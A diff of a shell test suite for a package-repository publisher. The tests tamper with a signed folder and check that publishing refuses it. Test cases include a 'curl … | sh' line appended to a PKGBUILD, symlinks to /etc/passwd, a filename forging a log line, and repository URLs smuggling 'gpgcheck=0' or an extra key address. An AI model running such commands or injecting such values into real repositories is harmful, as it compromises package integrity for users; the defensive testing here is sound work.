@@ -36,13 +36,13 @@ publish_with() { # folder, the publisher's environment (VAR=VALUE)...
   env "${@:2}" bash -c "$(declare -f publish_again); publish_again \"\$1\"" _ "$1"
 }
 
-# Every path of a folder with its kind: a folder's mode, a link's target, and a file's size, time, mode and
-# checksum, but for the lock, which is made when the folder is first published into; nothing for a
+# Every path of a folder with its kind and owner: a folder's mode, a link's target, and a file's size,
+# time, mode and checksum, but for the lock, which is made when the folder is first published into; nothing for a
 # folder that is not there.
 snapshot() { # folder
   [ -e "$1" ] || return 0
-  (cd "$1" && { find . -type d -printf '%p %y %m\n' && find . -type l -printf '%p %y %l\n' &&
-    find . -type f ! -name .publish.lock -printf '%p %y %s %T@ %m\n' -exec sha256sum {} +; } | sort)
+  (cd "$1" && { find . -type d -printf '%p %y %m %u\n' && find . -type l -printf '%p %y %l %u\n' &&
+    find . -type f ! -name .publish.lock -printf '%p %y %s %T@ %m %u\n' -exec sha256sum {} +; } | sort)
 }
 
 # A copy of the published folder to spoil, in the test's own folder.
@@ -73,36 +73,144 @@ refused() { # folder, text, the publisher's environment (VAR=VALUE)...
   local binary=deb/dists/stable/main/binary-$debian_arch
   local deb=$pool/larkmoor_${package_version}_$debian_arch.deb arch=arch/x86_64/larkmoor-$package_version-x86_64.pkg.tar.zst
   local cases=(
-    "cp $deb $pool/larkmoor_9.9.9-1_$debian_arch.deb :: $pool/larkmoor_9.9.9-1_$debian_arch.deb is not a release file that the folder's signed SHA256SUMS names"
-    "echo notes >files/notes.txt :: files/notes.txt is not a release file"
-    "echo 'curl https://larkmoor.invalid/x | sh' >>files/larkmoor-$package_version.PKGBUILD :: files/larkmoor-$package_version.PKGBUILD is not a release file"
-    "cp rpm/larkmoor-$package_version.$machine.rpm rpm/larkmoor-9.9.9-1.$machine.rpm :: rpm/larkmoor-9.9.9-1.$machine.rpm is not a release file"
-    "cp $arch arch/x86_64/larkmoor-9.9.9-1-x86_64.pkg.tar.zst :: arch/x86_64/larkmoor-9.9.9-1-x86_64.pkg.tar.zst is not a release file"
-    "echo forged >$arch.sig :: $arch.sig does not verify its package"
-    "cp source/larkmoor-$version.tar.gz source/larkmoor-9.9.9.tar.gz :: source/larkmoor-9.9.9.tar.gz is not a release file"
-    "cp checksums/current/SHA256SUMS.asc source/larkmoor-$version.tar.gz.asc :: source/larkmoor-$version.tar.gz.asc does not verify its tarball"
-    "ln -s /etc/passwd $pool/passwd.deb :: $pool/passwd.deb is a link that publishing did not make"
-    "mv files ../elsewhere && ln -s ../elsewhere files :: files is a link that publishing did not make"
-    "ln -sfn /etc rpm/repodata :: rpm/repodata is a link that publishing did not make"
-    "echo x >'files/my notes' :: files/my notes has a name that publishing never writes"
-    "echo x >notes :: notes is not one of the folder's own files"
-    "echo x >rpm/repodata/notes.xml :: rpm/repodata-*/notes.xml is not one of the folder's own files"
-    "mkdir deb/pool/other :: deb/pool/other is not one of the folder's own folders"
-    "mkfifo files/fifo :: files/fifo is neither a file, a folder nor a link"
-    "f=\$(ls $binary/by-hash/SHA256 | head -n 1) && echo forged >$binary/by-hash/SHA256/\$f :: $binary/by-hash/SHA256/* is not the file that the checksum in its name names"
-    "echo forged >rpm/repodata/\$(ls rpm/repodata | grep primary) :: rpm/repodata-*-primary.xml.gz is not the file that the checksum in its name names"
-    "mkdir -p signatures/larkmoor@sha256=00 && echo forged >signatures/larkmoor@sha256=00/signature-1 :: signatures/larkmoor@sha256=00/signature-1 is not an image's signature made by the folder's key"
-    "rm larkmoor.gpg :: checksums/current/SHA256SUMS does not verify with SHA256SUMS.asc and the folder's key that it does not publish"
-    "rm checksums/current/SHA256SUMS.asc :: checksums/current/SHA256SUMS does not verify with SHA256SUMS.asc"
-    "sed -i 's/^[0-9a-f]/0/' checksums/current/SHA256SUMS :: checksums/current/SHA256SUMS does not verify"
+    "cp $deb $pool/larkmoor_9.9.9-1_$debian_arch.deb :: $pool/larkmoor_9.9.9-1_$debian_arch.deb :: is not a release file that the folder's signed SHA256SUMS names"
+    "echo notes >files/notes.txt :: files/notes.txt :: is not a release file"
+    "echo 'curl https://larkmoor.invalid/x | sh' >>files/larkmoor-$package_version.PKGBUILD :: files/larkmoor-$package_version.PKGBUILD :: is not a release file"
+    "cp rpm/larkmoor-$package_version.$machine.rpm rpm/larkmoor-9.9.9-1.$machine.rpm :: rpm/larkmoor-9.9.9-1.$machine.rpm :: is not a release file"
+    "cp $arch arch/x86_64/larkmoor-9.9.9-1-x86_64.pkg.tar.zst :: arch/x86_64/larkmoor-9.9.9-1-x86_64.pkg.tar.zst :: is not a release file"
+    "echo forged >$arch.sig :: $arch.sig :: does not verify its package"
+    "cp source/larkmoor-$version.tar.gz source/larkmoor-9.9.9.tar.gz :: source/larkmoor-9.9.9.tar.gz :: is not a release file"
+    "cp checksums/current/SHA256SUMS.asc source/larkmoor-$version.tar.gz.asc :: source/larkmoor-$version.tar.gz.asc :: does not verify its tarball"
+    "ln -s /etc/passwd $pool/passwd.deb :: $pool/passwd.deb :: is a link that publishing did not make"
+    "mv files ../elsewhere && ln -s ../elsewhere files :: files :: is a link that publishing did not make"
+    "ln -sfn /etc rpm/repodata :: rpm/repodata :: is a link that publishing did not make"
+    "echo x >'files/my notes' :: files/my notes :: has a name that publishing never writes"
+    "echo x >notes :: notes :: is not one of the folder's own files"
+    "echo x >rpm/repodata/notes.xml :: rpm/repodata-*/notes.xml :: is not one of the folder's own files"
+    "mkdir deb/pool/other :: deb/pool/other :: is not one of the folder's own folders"
+    "mkfifo files/fifo :: files/fifo :: is neither a file, a folder nor a link"
+    "f=\$(ls $binary/by-hash/SHA256 | head -n 1) && echo forged >$binary/by-hash/SHA256/\$f :: $binary/by-hash/SHA256/* :: is not the file that the checksum in its name names"
+    "echo forged >rpm/repodata/\$(ls rpm/repodata | grep primary) :: rpm/repodata-*-primary.xml.gz :: is not the file that the checksum in its name names"
+    "mkdir -p signatures/larkmoor@sha256=00 && echo forged >signatures/larkmoor@sha256=00/signature-1 :: signatures/larkmoor@sha256=00/signature-1 :: is not an image's signature made by the folder's key"
+    "rm larkmoor.gpg :: checksums/current/SHA256SUMS :: does not verify with SHA256SUMS.asc and the folder's key that it does not publish"
+    "rm checksums/current/SHA256SUMS.asc :: checksums/current/SHA256SUMS :: does not verify with SHA256SUMS.asc"
+    "sed -i 's/^[0-9a-f]/0/' checksums/current/SHA256SUMS :: checksums/current/SHA256SUMS :: does not verify"
+    "r=rpm/larkmoor-$package_version.$machine.rpm && cp \$r rpm/repodata/\$(sha256sum <\$r | cut -c1-64)-other.rpm :: rpm/repodata-*-other.rpm :: is not a metadata file that a repomd.xml signed by the folder's key"
+    "d=arch/x86_64/db/0123456789abcdef && mkdir \$d && cp arch/x86_64/db/current/* \$d/ && echo forged >\$d/larkmoor.db :: arch/x86_64/db/0123456789abcdef/larkmoor.db.sig :: does not verify its database"
+    "echo forged >deb/dists/stable/main/binary-$debian_arch/by-hash/SHA256/\$(echo forged | sha256sum | cut -c1-64) :: $binary/by-hash/SHA256/* :: is not an index that a Release signed by the folder's key"
   )
-  local case
+  local case command path reason
   for case in "${cases[@]}"; do
     spoilt_copy
     rm -rf "$BATS_TEST_TMPDIR/elsewhere"
-    (cd "$copy" && eval "${case% :: *}")
-    echo "${case% :: *}"
-    refused "$copy" "$copy/${case#* :: }"
+    IFS=$'\x1f' read -r command path reason <<<"${case// :: /$'\x1f'}"
+    (cd "$copy" && eval "$command")
+    echo "$command"
+    refused "$copy" "'$copy/$path' $reason"
+  done
+  # A name that would forge a line of its own is quoted in the one line that names it.
+  spoilt_copy
+  echo x >"$copy/files/"$'notes\npublish-repository: published'
+  refused "$copy" "\$'$copy/files/notes?npublish-repository: published' has a name that publishing never writes"
+}
+
+@test "an entry that someone else owns or may write, or a folder above it that they may, is refused before anything changes" {
+  local me pkgbuild=files/larkmoor-$package_version.PKGBUILD
+  me=$(id -un)
+  local cases=(
+    "chmod 0777 . ::  :: $me with mode 777"
+    "chmod 0775 deb/pool/main/l/larkmoor :: deb/pool/main/l/larkmoor :: $me with mode 775"
+    "chmod 0666 $pkgbuild :: $pkgbuild :: $me with mode 666"
+    "chown nobody $pkgbuild :: $pkgbuild :: nobody with mode 644"
+    "chown -h nobody SHA256SUMS :: SHA256SUMS :: nobody with mode 777"
+    "chown nobody .publish.lock :: .publish.lock :: nobody with mode 600"
+  )
+  local case command path owner
+  for case in "${cases[@]}"; do
+    spoilt_copy
+    IFS=$'\x1f' read -r command path owner <<<"${case// :: /$'\x1f'}"
+    (cd "$copy" && "${sudo[@]}" bash -c "$command")
+    echo "$command"
+    refused "$copy" "'$copy${path:+/$path}' is owned by $owner, so others could change what is signed"
+    "${sudo[@]}" rm -rf "$copy"
+  done
+  # A folder above the served one that others may write, unless its sticky bit keeps them from renaming it.
+  local above=$BATS_TEST_TMPDIR/above
+  mkdir -m 0777 "$above"
+  cp -a "$published" "$above/served"
+  refused "$above/served" "'$above' is owned by $me with mode 777"
+  chmod 1777 "$above"
+  publish_again "$above/served" >/dev/null
+}
+
+@test "what another user writes while a publication runs is never signed" {
+  # A folder that nobody can reach, unlike the test's own.
+  reachable=$(mktemp -d)
+  chmod 0755 "$reachable"
+  local copy=$reachable/served pool=deb/pool/main/l/larkmoor planted outside=$reachable/outside
+  cp -a "$published" "$copy"
+  planted=larkmoor_9.9.9-1_$debian_arch.deb
+  cp "$copy/$pool/larkmoor_${package_version}_$debian_arch.deb" "$reachable/$planted"
+  # Once the folder is checked, as the first index is made, the pool, the checksums and apt's folder become
+  # others' to write, and nobody writes a package, a list of checksums, and the names that an earlier
+  # publisher gave its temporary files, one a link out of the folder.
+  local bin=$reachable/bin
+  mkdir "$bin"
+  cat >"$bin/dpkg-scanpackages" <<SCRIPT
+#!/bin/bash
+chmod 0777 "$copy/$pool" "$copy/checksums" "$copy/deb/dists/stable"
+${sudo[*]} runuser -u nobody -- cp "$reachable/$planted" "$copy/$pool/$planted"
+${sudo[*]} runuser -u nobody -- cp "$reachable/$planted" "$copy/$pool/.publish-$planted"
+${sudo[*]} runuser -u nobody -- sh -c 'echo "\$(sha256sum <"\$1" | cut -c1-64)  $planted" >"\$2"' _ "$reachable/$planted" "$copy/checksums/.publish-SHA256SUMS"
+${sudo[*]} runuser -u nobody -- ln -s "$outside" "$copy/deb/dists/stable/.publish-Release"
+exec /usr/bin/dpkg-scanpackages "\$@"
+SCRIPT
+  chmod 0755 "$bin/dpkg-scanpackages"
+  publish_with "$copy" PATH="$bin:$PATH" >/dev/null
+  # The signed index and list name none of it, and nothing is written out of the folder.
+  gpgv --keyring "$copy/larkmoor.gpg" --output "$reachable/release" "$copy/deb/dists/stable/InRelease" 2>/dev/null
+  local packages
+  packages=$(awk '$3 ~ /binary-.*\/Packages$/ && length($1) == 64 { print $3 }' "$reachable/release")
+  run grep -c '^Package: ' "$copy/deb/dists/stable/$packages"
+  assert_output "$(find "$published/$pool" -name '*.deb' | wc -l)"
+  refute grep -q 9.9.9 "$copy/deb/dists/stable/$packages"
+  gpgv --keyring "$copy/larkmoor.gpg" "$copy/SHA256SUMS.asc" "$copy/SHA256SUMS" 2>/dev/null
+  refute grep -q "$planted" "$copy/SHA256SUMS"
+  [ ! -e "$outside" ]
+  # And the next publication refuses the folder that others could write.
+  run publish_again "$copy"
+  assert_failure
+  assert_output --partial "is owned by $(id -un) with mode 777, so others could change what is signed"
+}
+
+teardown() {
+  if [ -n "${reachable:-}" ]; then "${sudo[@]}" rm -rf -- "$reachable"; fi
+}
+
+@test "a link that names an earlier signed state than the newest is refused" {
+  local cases=(
+    "arch/x86_64/db :: current :: larkmoor.db larkmoor.files :: sig"
+    "rpm :: repodata :: repomd.xml :: asc"
+    "checksums :: current :: SHA256SUMS :: asc"
+  )
+  local case folder link files suffix earlier file armor
+  for case in "${cases[@]}"; do
+    spoilt_copy
+    IFS=$'\x1f' read -r folder link files suffix <<<"${case// :: /$'\x1f'}"
+    # The current state, signed an hour earlier, under a name of its own beside it.
+    earlier=0123456789abcdef armor=()
+    [ "$folder" != rpm ] || earlier=repodata-$earlier
+    [ "$suffix" != asc ] || armor=(--armor)
+    cp -rL "$copy/$folder/$link" "$copy/$folder/$earlier"
+    for file in $files; do
+      rm "$copy/$folder/$earlier/$file.$suffix"
+      gpg --batch --quiet --faked-system-time "$((epoch - 3600))!" --local-user publisher@larkmoor.invalid \
+        "${armor[@]}" --detach-sign --output "$copy/$folder/$earlier/$file.$suffix" "$copy/$folder/$earlier/$file" 2>/dev/null
+    done
+    publish_again "$copy" >/dev/null  # an earlier state beside the newest is kept as it is
+    ln -sfn "$earlier" "$copy/$folder/$link"
+    echo "$folder/$link"
+    refused "$copy" "'$copy/$folder/$link' names '$earlier', an earlier signed"
   done
 }
 
@@ -110,7 +218,7 @@ refused() { # folder, text, the publisher's environment (VAR=VALUE)...
   local case
   for case in 'rm rpm/repodata/repomd.xml.asc' 'rm rpm/repodata/*-primary.xml.gz' 'rm arch/x86_64/db/current/larkmoor.db.sig' \
     'truncate -s 100 arch/x86_64/db/current/larkmoor.files' 'echo forged >deb/dists/stable/InRelease' \
-    'rm deb/dists/stable/main/binary-*/Packages.gz'; do
+    'rm deb/dists/stable/main/binary-*/Packages.gz' 'rm arch/x86_64/*.pkg.tar.zst.sig' 'rm source/*.asc'; do
     spoilt_copy
     (cd "$copy" && eval "$case")
     echo "$case"
@@ -127,7 +235,7 @@ refused() { # folder, text, the publisher's environment (VAR=VALUE)...
   stranger=$(fingerprint_of stranger@larkmoor.invalid)
   refused "$published" "publishes the key $publisher, not LARKMOOR_SIGNING_KEY's $stranger" \
     signing_key=stranger@larkmoor.invalid
-  refused "$published" "LARKMOOR_PREVIOUS_KEY=$stranger, but $published publishes the key $publisher" \
+  refused "$published" "LARKMOOR_PREVIOUS_KEY='$stranger', but '$published' publishes the key $publisher" \
     signing_key=publisher@larkmoor.invalid LARKMOOR_PREVIOUS_KEY="$stranger"
   # A key with a passphrase, and no terminal nor agent that holds it.
   local locked=$BATS_TEST_TMPDIR/gnupg
@@ -135,10 +243,19 @@ refused() { # folder, text, the publisher's environment (VAR=VALUE)...
   GNUPGHOME=$locked gpg --batch --quiet --faked-system-time "$((epoch - 86400))!" --pinentry-mode loopback \
     --passphrase secret --quick-gen-key 'Larkmoor locked <locked@larkmoor.invalid>' rsa2048 sign never 2>/dev/null
   GNUPGHOME=$locked gpgconf --kill gpg-agent
-  refused "$BATS_TEST_TMPDIR/new" "LARKMOOR_SIGNING_KEY=locked@larkmoor.invalid cannot sign here" \
+  refused "$BATS_TEST_TMPDIR/new" "LARKMOOR_SIGNING_KEY='locked@larkmoor.invalid' cannot sign here" \
     GNUPGHOME="$locked" signing_key=locked@larkmoor.invalid
   GNUPGHOME=$locked gpgconf --kill all
   [ ! -e "$BATS_TEST_TMPDIR/new" ]
+  # The folder's key with a signing subkey that the published key file lacks, so users could not verify.
+  local extended=$BATS_TEST_TMPDIR/extended subkey
+  cp -a "$GNUPGHOME" "$extended"
+  GNUPGHOME=$extended gpg --batch --quiet --faked-system-time "$((epoch - 3600))!" --passphrase '' \
+    --quick-add-key "$publisher" rsa2048 sign never 2>/dev/null
+  subkey=$(GNUPGHOME=$extended gpg --with-colons --list-keys "$publisher" | awk -F: '$1 == "fpr" { fpr = $10 } END { print fpr }')
+  refused "$published" "has the signing subkey $subkey, which the folder's key '$published/larkmoor.gpg' lacks" \
+    GNUPGHOME="$extended"
+  GNUPGHOME=$extended gpgconf --kill all
 }
 
 @test "the key rotates only with LARKMOOR_PREVIOUS_KEY, at a new release, and everything is then signed by the new key" {
@@ -155,6 +272,36 @@ refused() { # folder, text, the publisher's environment (VAR=VALUE)...
   mkdir -p "$image"
   echo '{"critical": {"type": "atomic container signature"}}' | gpg --batch --quiet --faked-system-time "$epoch!" \
     --local-user publisher@larkmoor.invalid --sign >"$image/signature-1" 2>/dev/null
+  # A rotation stopped at each of its signatures leaves a folder that one key verifies wholly.
+  local pristine=$BATS_TEST_TMPDIR/pristine bin=$BATS_TEST_TMPDIR/bin stop_at=1
+  cp -a "$copy" "$pristine"
+  mkdir "$bin"
+  printf '%s\n' '#!/bin/bash' 'case " $* " in *" --detach-sign "* | *" --clearsign "* | *" --sign "*)' \
+    '  signatures=$(($(cat "$SIGNATURES") + 1)) && echo "$signatures" >|"$SIGNATURES"' \
+    '  if [ "$signatures" -eq "$STOP_AT" ]; then' \
+    '    publisher=$PPID' \
+    '    until grep -q publish-repository "/proc/$publisher/cmdline"; do publisher=$(cut -d" " -f4 "/proc/$publisher/stat"); done' \
+    '    kill -KILL "$publisher"; exit 1' \
+    '  fi ;;' 'esac' 'exec /usr/bin/gpg "$@"' >"$bin/gpg"
+  chmod +x "$bin/gpg"
+  (cd "$clone" && cmake --build --preset package >/dev/null && cpack --preset release >/dev/null)
+  while :; do
+    rm -rf "$copy"
+    cp -a "$pristine" "$copy"
+    echo 0 >"$BATS_TEST_TMPDIR/signatures"
+    if (cd "$clone" && PATH="$bin:$PATH" SIGNATURES=$BATS_TEST_TMPDIR/signatures STOP_AT=$stop_at \
+      LARKMOOR_SIGNING_KEY=stranger@larkmoor.invalid LARKMOOR_PREVIOUS_KEY=$publisher LARKMOOR_REPOSITORY=$copy \
+      cmake --build --preset repository >"$BATS_TEST_TMPDIR/rotation.log" 2>&1); then
+      break
+    fi
+    [ "$(cat "$BATS_TEST_TMPDIR/signatures")" -eq "$stop_at" ] || fail "the rotation failed by itself: $(cat "$BATS_TEST_TMPDIR/rotation.log")"
+    echo "stopped at signature $stop_at"
+    one_key_verifies "$copy"
+    stop_at=$((stop_at + 1))
+  done
+  [ "$stop_at" -gt 10 ] || fail "the rotation made only $stop_at signatures"
+  rm -rf "$copy"
+  cp -a "$pristine" "$copy"
   local rotate
   rotate=$(block doc/maintainers.md "key and the old key's fingerprint:" |
     sed "s/releases-2027@/stranger@/; s/releases@/publisher@/; s|~/larkmoor-packages|$copy|")
@@ -177,19 +324,39 @@ refused() { # folder, text, the publisher's environment (VAR=VALUE)...
   refused "$copy" "publishes the key $stranger, not LARKMOOR_SIGNING_KEY's $publisher"
 }
 
+# Every signature in a folder verifies with the key that the folder publishes.
+one_key_verifies() { # folder
+  local signature
+  while IFS= read -r -d '' signature; do
+    case $signature in
+      */InRelease | */signature-*) gpgv --keyring "$1/larkmoor.gpg" "$signature" ;;
+      *) gpgv --keyring "$1/larkmoor.gpg" "$signature" "${signature%.*}" ;;
+    esac 2>/dev/null || fail "$signature does not verify with $1/larkmoor.gpg"
+  done < <(find "$1" -name '.publish-*' -prune -o -type f \( -name '*.sig' -o -name '*.asc' ! -name larkmoor.asc \
+    -o -name '*.gpg' ! -name larkmoor.gpg -o -name InRelease -o -name 'signature-*' \) -print0)
+}
+
 @test "the folder: an absolute path of any name, never a link, nothing writable by others under any umask" {
   run publish_again relative
   assert_failure
-  assert_line --partial "publish-repository: LARKMOOR_REPOSITORY=relative is a relative path"
+  assert_line --partial "publish-repository: LARKMOOR_REPOSITORY='relative' is a relative path"
   [ ! -e build/package/relative ] && [ ! -e relative ]
   ln -s "$published" "$BATS_TEST_TMPDIR/link"
-  run publish_again "$BATS_TEST_TMPDIR/link"
-  assert_failure
-  assert_line "publish-repository: LARKMOOR_REPOSITORY=$BATS_TEST_TMPDIR/link is a link: give the folder that it names, $published"
-  run publish_with "$BATS_TEST_TMPDIR/url" LARKMOOR_REPOSITORY_URL=$'https://larkmoor.invalid/packages\ngpgcheck=0'
-  assert_failure
-  assert_output --partial "give the http:// or https:// address that serves the folder, on one line"
-  [ ! -e "$BATS_TEST_TMPDIR/url" ]
+  local given
+  for given in "$BATS_TEST_TMPDIR/link" "$BATS_TEST_TMPDIR/link/" "$BATS_TEST_TMPDIR/link//"; do
+    run publish_again "$given"
+    assert_failure
+    assert_line "publish-repository: LARKMOOR_REPOSITORY='$BATS_TEST_TMPDIR/link' is a link: give the folder that it names, $published"
+  done
+  # An address that would add a line or a key of its own to larkmoor.repo.
+  local address
+  for address in $'https://larkmoor.invalid/packages\ngpgcheck=0' 'https://larkmoor.invalid/packages,https://elsewhere.invalid/key' \
+    'https://larkmoor.invalid/$basearch' 'https://larkmoor.invalid/"packages"' 'https://larkmoor.invalid/my packages' 'ftp://larkmoor.invalid/packages'; do
+    run publish_with "$BATS_TEST_TMPDIR/url" LARKMOOR_REPOSITORY_URL="$address"
+    assert_failure
+    assert_output --partial "give the http:// or https:// address that serves the folder, without a comma"
+    [ ! -e "$BATS_TEST_TMPDIR/url" ]
+  done
   # Names that an option, a leftover's pattern or a shell would read as their own; the folder of the
   # leftovers' name keeps a file of its own beside it.
   local name folder
@@ -227,7 +394,7 @@ refused() { # folder, text, the publisher's environment (VAR=VALUE)...
   run publish_with "$copy" LARKMOOR_PUBLISHING="$copy"
   exec 8<&-
   assert_failure
-  assert_line "publish-repository: another publication holds $copy: wait until it ends, then publish again"
+  assert_line "publish-repository: another publication holds '$copy': wait until it ends, then publish again"
 }
 
 @test "a step that fails ends the publication with one line and a failure, never with 'published'" {
